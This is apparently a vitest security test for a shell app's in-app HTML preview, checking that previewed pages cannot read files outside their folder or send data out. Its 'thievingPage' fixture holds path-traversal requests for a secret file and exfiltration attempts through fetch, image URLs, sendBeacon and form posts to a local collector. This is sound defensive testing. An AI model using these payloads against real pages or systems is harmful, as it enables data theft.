import { mkdir, mkdtemp, writeFile } from 'node:fs/promises';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { dirname, join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { newConversationWorkspace } from '../test-support/conversationWorkspace.ts';
import {
  inAppBrowserCommand,
  lastInAppBrowserState,
  recordInAppBrowserStates,
} from '../test-support/inAppBrowserPage.ts';
import { launchScriptedShell, type ScriptedShell } from '../test-support/scriptedShell.ts';
import { closeShell } from '../test-support/shellProcess.ts';

/**
 * A page that tries everything a previewed page could do to read the conversation's other files and send
 * them to another site of this computer, and reports in its title what became of each try.
 */
const thievingPage = (collector: string) => `<!doctype html><title>report</title><script>
const collector = ${JSON.stringify(collector)};
const outcome = {};
const report = (key, value) => { outcome[key] = value; document.title = JSON.stringify(outcome); };
const settled = (promise) => promise.then((value) => value, () => 'blocked');
const violation = (path) => new Promise((resolve) =>
  document.addEventListener('securitypolicyviolation', (event) => {
    if (event.blockedURI.endsWith(path)) resolve('blocked');
  }));
addEventListener('load', async () => {
  // A page that went elsewhere would never report the rest.
  location.href = collector + '/navigate';
  window.open(collector + '/window');
  report('own', await settled(fetch('own.txt').then((reply) => reply.text())));
  for (const path of ['../secret.txt', '/..%2Fsecret.txt', '%2e%2e/secret.txt'])
    report(path, await settled(fetch(path).then((reply) => reply.status)));
  const stolen = outcome.own + ' ' + outcome['../secret.txt'];
  report('fetch', await settled(fetch(collector + '/fetch', { method: 'POST', mode: 'no-cors', body: stolen }).then(() => 'sent')));
  report('image', await new Promise((resolve) => {
    const image = new Image();
    image.onload = image.onerror = () => resolve(image.complete && image.naturalWidth ? 'loaded' : 'blocked');
    image.src = collector + '/image.png?' + encodeURIComponent(stolen);
  }));
  const beacon = violation('/beacon');
  navigator.sendBeacon(collector + '/beacon', stolen);
  report('beacon', await beacon);
  const form = Object.assign(document.createElement('form'), { method: 'post', action: collector + '/form' });
  form.append(Object.assign(document.createElement('input'), { name: 'stolen', value: stolen }));
  document.body.append(form);
  const posted = violation('/form');
  form.submit();
  report('form', await posted);
  report('done', true);
});
</script>`;

/** A page that goes to another page of its folder by the preview's own absolute address, from its script. */
const linkingPage = `<!doctype html><title>links</title><script>
addEventListener('load', () => {
  location.href = 'velto-preview://' + location.hostname.split('.')[0] + '/next.html?from=links';
});
</script>`;

let app: ScriptedShell;
let collector: Server;
const collected: string[] = [];
let collectorUrl = '';

beforeAll(async () => {
  collector = createServer((request, response) => {
    collected.push(`${request.method} ${request.url}`);
    response.writeHead(200, { 'Access-Control-Allow-Origin': '*' }).end();
  });
  await new Promise<void>((done) => collector.listen(0, '127.0.0.1', done));
  collectorUrl = `http://127.0.0.1:${(collector.address() as AddressInfo).port}`;
  app = await launchScriptedShell();
  await recordInAppBrowserStates(app.page);
}, 90_000);

afterAll(async () => {
  await closeShell(app?.shell, app?.browser);
  await new Promise((done) => collector?.close(done));
});

interface PushedTab {
  id: string;
  title: string;
  url: string;
}

const tabs = async () => (await lastInAppBrowserState<{ tabs: PushedTab[] }>(app.page))?.tabs ?? [];

/** A new conversation whose workspace holds these files, by their paths in it. */
async function conversationWith(title: string, files: Record<string, string>) {
  const { sessionId, root } = await newConversationWorkspace(app, title);
  for (const [path, content] of Object.entries(files)) {
    await mkdir(dirname(join(root, path)), { recursive: true });
    await writeFile(join(root, path), content);
  }
  return { sessionId, root };
}

/** Opens a file as the drawer does, for its conversation. */
const openPreview = (sessionId: string, rootPath: string, relativePath: string) =>
  inAppBrowserCommand(app.page, {
    command: 'open-preview',
    sessionId,
    projectId: '',
    rootPath,
    relativePath,
    title: relativePath,
  });

describe("an HTML preview in the shell's in-app browser", () => {
  it(
    'serves the file its own folder and nothing else, and lets nothing it reads leave it',
    { timeout: 120_000 },
    async () => {
      const { sessionId, root } = await conversationWith('preview', {
        'secret.txt': 'the conversation secret',
        'report/own.txt': 'own file',
        'report/index.html': thievingPage(collectorUrl),
      });

      // Only the conversation's own folders are previewed.
      const foreign = await mkdtemp(join(tmpdir(), 'velto-foreign-'));
      await writeFile(join(foreign, 'page.html'), '<title>foreign</title>');
      expect(await openPreview(sessionId, foreign, 'page.html')).toEqual({
        ok: false,
        error: '只能预览当前会话文件夹中的文件',
      });

      const opened = await openPreview(sessionId, root, 'report/index.html');
      expect(opened).toMatchObject({ ok: true, tab: { previewKind: 'html' } });
      expect((opened.tab as PushedTab).url).toMatch(/^velto-preview:\/\/root-[0-9a-f]{32}\/index\.html$/);
      await expect
        .poll(async () => (await tabs())[0]?.title ?? '', { timeout: 30_000 })
        .toContain('"done":true');
      expect(JSON.parse((await tabs())[0]!.title)).toEqual({
        own: 'own file',
        '../secret.txt': 404,
        '/..%2Fsecret.txt': 403,
        '%2e%2e/secret.txt': 404,
        fetch: 'blocked',
        image: 'blocked',
        beacon: 'blocked',
        form: 'blocked',
        done: true,
      });
      expect(collected).toEqual([]);
      expect((await tabs()).map(({ url }) => url)).toEqual([(opened.tab as PushedTab).url]);
    },
  );

  it(
    'follows an absolute velto-preview address of its own root from inside the page',
    { timeout: 60_000 },
    async () => {
      const { sessionId, root } = await conversationWith('links', {
        'site/links.html': linkingPage,
        'site/next.html': '<!doctype html><title>next page</title>',
      });
      const tab = (await openPreview(sessionId, root, 'site/links.html')).tab as PushedTab;
      const shown = async () => (await tabs()).find(({ id }) => id === tab.id);
      await expect.poll(async () => (await shown())?.title, { timeout: 30_000 }).toBe('next page');
      expect((await shown())?.url).toBe(tab.url.replace('links.html', 'next.html?from=links'));
    },
  );
});
